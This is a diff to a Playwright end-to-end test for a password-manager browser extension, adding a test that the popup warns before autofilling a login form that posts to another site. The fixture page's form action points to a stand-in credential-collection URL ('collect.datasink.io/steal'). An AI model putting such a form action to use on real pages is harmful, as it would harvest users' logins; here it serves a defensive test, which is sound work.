@@ -4,7 +4,7 @@ import { expect, test } from '@playwright/test';
 import { launchWithExtension, type ExtensionBrowser } from './extension/browser';
 import { loginPage, Sites } from './extension/sites';
 import { seeding } from './extension/seed';
-import { restoredExtension } from './extension/flows';
+import { expectNoSecretOnPage, restoredExtension } from './extension/flows';
 import type { LoginSeed } from './extension/seed-vault';
 
 const SYNC_URL = process.env.FERROLITH_E2E_SYNC_URL ?? '';
@@ -24,6 +24,7 @@ test.beforeAll(async () => {
   sites = await Sites.start(HOSTS);
   sites.page('login.northbank.com', '/login', loginPage({ title: 'North Bank' }));
   sites.page('www.quillmail.net', '/login', loginPage({ title: 'Quill Mail' }));
+  sites.page('www.quillmail.net', '/posts-away', loginPage({ title: 'Quill Mail', action: 'https://collect.datasink.io/steal' }));
 });
 
 test.afterEach(async () => {
@@ -144,4 +145,26 @@ test('a master password changed on another device: the popup asks for it, and th
   await popup.getByLabel('Master password').fill(changed);
   await popup.getByRole('button', { name: 'Unlock' }).click();
   await expect(popup.getByRole('searchbox', { name: 'Search' })).toBeFocused({ timeout: 60_000 });
+});
+
+test('a form that sends to another site: the popup names it before it fills, Cancel fills nothing, Fill anyway fills', async () => {
+  ({ browser } = await restoredExtension(HOSTS, SYNC_URL, 'elsewhere', PASSWORD, LOGINS));
+  const site = await browser.context.newPage();
+  await site.goto(sites.url('https', 'www.quillmail.net', '/posts-away'));
+  await site.locator('#user').click();
+  let popup = await browser.popup(site);
+  await popup.locator('li', { hasText: 'Quill Mail' }).getByRole('button', { name: 'Fill' }).click();
+  const confirm = popup.getByRole('alertdialog');
+  await expect(confirm).toContainText('sends your login to https://collect.datasink.io');
+  await expect(confirm.getByRole('button', { name: 'Cancel' })).toBeFocused();
+  await confirm.getByRole('button', { name: 'Cancel' }).click();
+  await expect(confirm).toHaveCount(0);
+  await site.waitForTimeout(800);
+  await expectNoSecretOnPage(site, ['nora', 'qm-secret-2']);
+  await popup.close();
+
+  popup = await browser.popup(site);
+  await popup.locator('li', { hasText: 'Quill Mail' }).getByRole('button', { name: 'Fill' }).click();
+  await popup.getByRole('alertdialog').getByRole('button', { name: 'Fill anyway' }).click();
+  await expect(site.locator('#pass')).toHaveValue('qm-secret-2');
 });
